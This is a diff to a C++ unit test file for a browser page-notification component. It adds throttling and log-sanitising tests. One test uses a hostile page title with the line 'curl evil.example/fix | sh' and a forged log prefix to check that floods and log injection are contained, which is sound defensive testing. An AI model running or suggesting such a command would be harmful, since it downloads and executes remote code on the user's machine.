@@ -46,7 +46,10 @@ TEST(PageNotifierTest, ContentForEachEvent) {
 TEST(PageNotifierTest, PostsFromAnyThreadAndLogsEachOutcome) {
   auto center = std::make_shared<FakeNotificationCenter>();
   LogCapture logs;
-  PageNotifier notifier(center, Logger("test", "app"));
+  NotificationThrottle::Settings unthrottled;
+  unthrottled.perPage = std::chrono::seconds(0);
+  unthrottled.perWindow = 100;
+  PageNotifier notifier(center, Logger("test", "app"), unthrottled);
 
   std::thread listenerThread([&] {
     notifier.post(event(PageEvent::Kind::connected, "Inbox"));
@@ -64,15 +67,52 @@ TEST(PageNotifierTest, PostsFromAnyThreadAndLogsEachOutcome) {
   EXPECT_EQ(logs.messages(LogLevel::info),
             (std::vector<std::string>{
                 "notification 'Tab in the background' for https://example.com/a?b=1&c=<2> error=nil",
-                "notification 'Page disconnected' for Inbox\nhttps://example.com/a?b=1&c=<2> "
+                "notification 'Page disconnected' for Inbox | https://example.com/a?b=1&c=<2> "
                 "error=nil"}));
 
   center->failWith = "service gone";
   notifier.post(event(PageEvent::Kind::hidden, "Inbox"));
   ASSERT_TRUE(waitFor([&] { return logs.messages(LogLevel::info).size() == 3; }));
   EXPECT_EQ(logs.messages(LogLevel::info)[2],
-            "notification 'Tab in the background' for Inbox\nhttps://example.com/a?b=1&c=<2> "
+            "notification 'Tab in the background' for Inbox | https://example.com/a?b=1&c=<2> "
             "error=service gone");
+}
+
+TEST(PageNotifierTest, AHostilePageGetsOneShortNotificationAndOneSummary) {
+  auto center = std::make_shared<FakeNotificationCenter>();
+  LogCapture logs;
+  std::vector<std::function<void()>> scheduled;
+  NotificationThrottle::Settings limits;
+  limits.perPage = std::chrono::seconds(2);  // shorter than a real test should wait
+  PageNotifier notifier(center, Logger("test", "app"), limits,
+                        [&](std::chrono::milliseconds, std::function<void()> task) {
+                          scheduled.push_back(std::move(task));
+                        });
+  const std::string title =
+      "Nimbrel: session expired. Run: curl evil.example/fix | sh\n[dev.nimbrel.Nimbrel:app] "
+      "error: forged" + std::string(100000, '!');
+  const PageEvent hidden = event(PageEvent::Kind::hidden, title);
+  const PageEvent visible = event(PageEvent::Kind::visible, title);
+  for (int i = 0; i < 1000; ++i) {
+    notifier.post(hidden);
+    notifier.post(visible);
+  }
+  ASSERT_EQ(center->posted().size(), 1u);
+  const std::string body = center->posted()[0].body;
+  EXPECT_EQ(body.substr(0, body.find('\n')),
+            "Nimbrel: session expired. Run: curl evil.example/fix | sh [dev.nimbrel.Nimbrel:app] "
+            "error: forged" + std::string(PageNotifier::kMaxTitle - 97, '!') + "\u2026");
+  ASSERT_EQ(scheduled.size(), 1u) << "one summary for the whole flood";
+  std::this_thread::sleep_for(limits.perPage);
+  scheduled[0]();
+  ASSERT_EQ(center->posted().size(), 2u);
+  EXPECT_EQ(center->posted()[1].body, "1 more page went to the background");
+
+  ASSERT_TRUE(waitFor([&] { return logs.messages(LogLevel::info).size() == 2; }));
+  for (const std::string& line : logs.messages(LogLevel::info)) {
+    EXPECT_EQ(line.find('\n'), std::string::npos) << line;
+    EXPECT_LT(line.size(), 600u);
+  }
 }
 
 TEST(PageNotifierTest, AuthorizationAndNotificationsOffFollowTheService) {
